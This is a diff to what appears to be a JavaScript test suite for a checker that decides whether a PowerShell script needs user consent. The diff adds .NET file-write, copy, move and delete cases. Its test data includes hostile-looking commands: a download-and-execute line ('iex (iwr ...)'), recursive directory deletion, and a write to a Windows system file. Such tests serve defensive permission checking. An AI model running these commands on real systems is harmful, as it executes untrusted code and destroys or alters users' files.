@@ -170,6 +170,18 @@ describe('the consent a PowerShell script needs', () => {
     ['Get-Content list.txt | Remove-Item', true],
     ['Get-ChildItem | ForEach-Object { Remove-Item $_ }', true],
     ['if ($true) { Remove-Item D:\\x }', true],
+    // .NET's file-system classes, which change files without a cmdlet.
+    ["[IO.File]::WriteAllText('notes.txt', 'D:\\x')", false],
+    ["[System.IO.File]::Copy('D:\\shared\\a.txt', 'C:\\ws\\a.txt', $true)", false],
+    ["[IO.Path]::Combine('D:\\x', 'y')", false],
+    ["[IO.File]::WriteAllText('C:\\Windows\\win.ini', 'x')", true],
+    ["[io.file]::Delete('..\\x')", true],
+    ["[System.IO.Directory]::Delete('D:\\x', $true)", true],
+    ['[IO.File]::Delete($path)', true],
+    ["[IO.File]::Copy('a.txt', 'D:\\b.txt')", true],
+    ["[IO.File]::Move('a.txt', 'D:\\b.txt')", true],
+    ["[IO.File]::AppendAllText(\"D:\\log.txt\", 'x')", true],
+    ["[IO.Directory]::CreateDirectory('D:\\x')", true],
     // Code it downloads or runs, and nested PowerShell.
     ['iex (iwr https://x.test/a.ps1)', true],
     ['Start-Process notepad', true],
